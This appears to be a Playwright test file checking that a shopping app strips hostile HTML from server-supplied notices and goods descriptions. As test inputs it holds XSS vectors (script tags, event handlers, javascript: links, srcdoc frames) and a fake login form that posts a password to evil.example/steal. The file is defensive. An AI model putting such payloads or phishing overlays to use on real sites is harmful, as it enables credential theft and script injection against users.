import { expect, test, type BrowserContext, type Locator, type Page } from '@playwright/test'
import { loginAs, shown } from './support'

// A notice whose body carries every kind of hostile markup the server could pass on.
const HOSTILE_BODY = [
  '<p>新鲜大米</p>',
  '<script>window.__stolen = "script"</script>',
  '<p onclick="window.__stolen = \'click\'">点这里</p>',
  '<img src="/public/none.png" onerror="window.__stolen = \'onerror\'">',
  '<a class="bad-link" href=" JaVaScRiPt:window.__stolen = \'link\'">链接</a>',
  '<iframe srcdoc="&lt;script&gt;parent.__stolen = 1&lt;/script&gt;"></iframe>',
  '<svg><script>window.__stolen = "svg"</script><style>p { display: none }</style></svg>',
  '<style>.article { display: none }</style>',
  '<p>欢迎选购</p>',
].join('')

// A notice that tries to take input, cover the app or send it to another host.
const COVERING_BODY = [
  '<h3 style="text-align:center;color:#d52533;position:fixed">平台公告</h3>',
  '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">登录已失效</div>',
  '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="登录密码">',
  '<select name="bank"><option>工商银行</option></select><textarea name="memo">备注</textarea><button type="submit">重新登录</button></form>',
  '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  '<p style="margin-top:-200px;transform:scale(9);font-size:14px">欢迎选购</p>',
].join('')

/** Opens a notice whose body is `html`, logged in; gives the body as shown. */
async function openNotice(context: BrowserContext, page: Page, html: string): Promise<Locator> {
  await loginAs(context, 1)
  await serveNotice(page, html)
  await page.goto('/#/pages/user/mesg_detail/mesg_detail?rec_id=1')
  return page.locator('.article__body')
}

async function serveNotice(page: Page, body: string): Promise<void> {
  await page.route('**/index.php?m=Api&c=Message&a=getMessageDetails*', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ status: 1, result: { rec_id: 1, message_title: '平台公告', send_time_text: '2026-12-31', message_content: body } }),
    }),
  )
  // The stand-in's own notices stay unread for the other tests.
  await page.route('**/index.php?m=Api&c=Message&a=setMessageForRead*', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, msg: '操作成功', result: null }) }),
  )
}

// A goods description that tries to paint over the goods page, grow past the screen, and take
// the app to another host when its picture is tapped.
const OVERREACHING_BODY = [
  '<p>产地直发</p>',
  '<svg width="10" height="10" overflow="visible"><rect x="-3000" y="-3000" width="9000" height="9000" fill="#0a0"></rect></svg>',
  '<dialog open><p>登录已失效，请重新登录</p></dialog>',
  '<p style="font-size:2000px">大</p>',
  '<div style="height:50000px">长</div>',
  '<img src="/public/upload/goods/101-detail.jpg" width="4000" height="3000" usemap="#away">',
  '<map name="away"><area shape="rect" coords="0,0,4000,3000" href="http://evil.example/steal"></map>',
  '<p>欢迎选购</p>',
].join('')

test('a goods description stays in its box: the name and price stay on top and its image map leaves the app where it is', async ({ page }) => {
  const away: string[] = []
  await page.route('http://evil.example/**', (route) => {
    away.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body: '<h1>别处</h1>' })
  })
  await page.route('**/api/goods/goodsContent*', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, msg: '获取成功', goods_content: OVERREACHING_BODY }) }),
  )
  await page.goto('/#/pages/goods/goodsInfo/goodsInfo?goods_id=101')
  const body = shown(page, '.rich-text')
  await expect(body).toContainText('欢迎选购')
  await expect(body.locator('dialog')).toHaveCount(0)

  // The name and the price are what the shopper sees where they are drawn, not the drawing.
  for (const selector of ['.goods__name', '.price']) {
    const part = shown(page, selector)
    await expect(part).toBeVisible()
    const box = (await part.boundingBox())!
    const hit = await page.evaluate(
      ({ x, y, selector }) => Boolean(document.elementFromPoint(x, y)?.closest(selector)),
      { x: box.x + Math.min(box.width / 2, 20), y: box.y + box.height / 2, selector },
    )
    expect(hit, `${selector} is on top`).toBe(true)
  }
  await expect(shown(page, '.goods__name')).toHaveText('湘里香 每日坚果 混合果仁 750g/30袋')

  // No letter, box or picture of the description is larger than the screen.
  // (Server classes are stripped, so the parts are found by their text and their map.)
  const sizes = await body.evaluate((root) => {
    const byText = (tag: string, text: string) => Array.from(root.querySelectorAll(tag)).find((node) => node.textContent === text)!
    const picture = root.querySelector('img[usemap]')!.getBoundingClientRect()
    return {
      letter: Number.parseFloat(getComputedStyle(byText('p', '大')).fontSize),
      tall: byText('div', '长').getBoundingClientRect().height,
      picture: picture.width,
      pictureHeight: picture.height,
      box: root.getBoundingClientRect().width,
    }
  })
  expect(sizes.letter).toBeLessThanOrEqual(375)
  expect(sizes.tall).toBeLessThanOrEqual(667)
  expect(sizes.picture).toBeLessThanOrEqual(sizes.box)
  expect(sizes.pictureHeight).toBeLessThanOrEqual(667)

  const picture = body.locator('img[usemap]')
  await picture.scrollIntoViewIfNeeded()
  await picture.click({ position: { x: 10, y: 10 } })
  await expect(shown(page, '.goods__name')).toHaveText('湘里香 每日坚果 混合果仁 750g/30袋')
  await expect(shown(page, '.price')).toBeVisible()
  expect(away).toEqual([])
})

test('a notice body with forms, frames and a covering layer shows only its text, under the navigation bar', async ({ context, page }) => {
  const body = await openNotice(context, page, COVERING_BODY)
  await expect(body).toContainText('欢迎选购')
  await expect(body).toContainText('登录已失效')

  const left = await body.evaluate((root) => ({
    elements: Array.from(root.querySelectorAll('form, input, button, select, option, textarea, iframe, object, embed'), (node) => node.tagName.toLowerCase()),
    classes: Array.from(root.querySelectorAll('[class]'), (node) => node.getAttribute('class')),
    styles: Array.from(root.querySelectorAll('[style]'), (node) => node.getAttribute('style')),
    placed: Array.from(root.querySelectorAll('*')).filter((node) => getComputedStyle(node).position !== 'static').length,
  }))
  expect(left).toEqual({ elements: [], classes: [], styles: ['text-align:center;color:#d52533', 'font-size:14px'], placed: 0 })
  // The navigation bar is still on top where it is drawn.
  const box = await shown(page, '.nav-bar__title').boundingBox()
  expect(box).not.toBeNull()
  expect(await page.evaluate(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.nav-bar')), { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 })).toBe(true)
})

test('a notice body with hostile markup shows its text and runs none of it', async ({ context, page }) => {
  const body = await openNotice(context, page, HOSTILE_BODY)
  await expect(body).toContainText('新鲜大米')
  await expect(body).toContainText('欢迎选购')
  await expect(body.getByText('新鲜大米')).toBeVisible()

  const left = await body.evaluate((root) => ({
    elements: Array.from(root.querySelectorAll('script, style, iframe, object, embed'), (node) => node.tagName.toLowerCase()),
    handlers: Array.from(root.querySelectorAll('*')).flatMap((node) => node.getAttributeNames().filter((name: string) => name.startsWith('on'))),
    links: Array.from(root.querySelectorAll('a'), (node) => node.getAttribute('href')),
  }))
  expect(left).toEqual({ elements: [], handlers: [], links: [null] })

  await body.getByText('点这里').click()
  await body.getByText('链接').click()
  // The picture has failed to load by now, so its handler would have run.
  await expect.poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.complete)).toBe(true)
  expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()
})
